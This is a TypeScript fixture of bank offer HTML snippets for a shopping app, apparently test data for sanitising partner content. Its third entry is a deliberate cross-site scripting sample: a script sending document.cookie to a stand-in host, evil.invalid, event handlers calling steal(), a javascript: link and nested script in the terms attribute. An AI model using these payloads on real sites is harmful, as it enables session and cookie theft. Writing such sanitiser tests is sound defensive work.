import type { BankOffer } from '@/api/contracts/offers';

// Each offer's terms travel in its terms link's `data-tnc`, as HTML escaped into the attribute.
const termsLink = (terms: string) =>
  `<a href="#" id="terms_and_conditions" data-tnc="${terms
    .replace(/&/g, '&amp;')
    .replace(/</g, '&lt;')
    .replace(/>/g, '&gt;')
    .replace(/"/g, '&quot;')}">T&amp;C</a>`;

export const BANK_OFFERS: BankOffer[] = [
  `<p><b>10% instant discount</b> up to ₹250 on HDFC Bank credit cards on a minimum purchase of ₹1,499. ${termsLink(
    '<ul><li>Valid once per card each month.</li><li>Not valid on EMI transactions.</li></ul>',
  )}</p>`,
  `<p><b>Flat ₹100 cashback</b> on paying with Paytm UPI on orders above ₹999. ${termsLink(
    '<p>Cashback is credited to the Paytm wallet within 7 days.</p>',
  )}</p>`,
  // Copied in from a partner's page: the app must draw its text and nothing else of it.
  `<div onclick="steal()"><style>p{display:none}</style><script>fetch('https://evil.invalid/'+document.cookie)</script><p style="color:red"><b>5% off</b> with Corvana Pay <a href="javascript:alert(1)" onmouseover="steal()">Know more</a> <img src="x" onerror="steal()"><a href="#" id="terms_and_conditions" data-tnc="&lt;p onclick=&quot;steal()&quot;&gt;Valid on orders above ₹500.&lt;/p&gt;&lt;script&gt;steal()&lt;/script&gt;">T&amp;C</a></p></div>`,
];
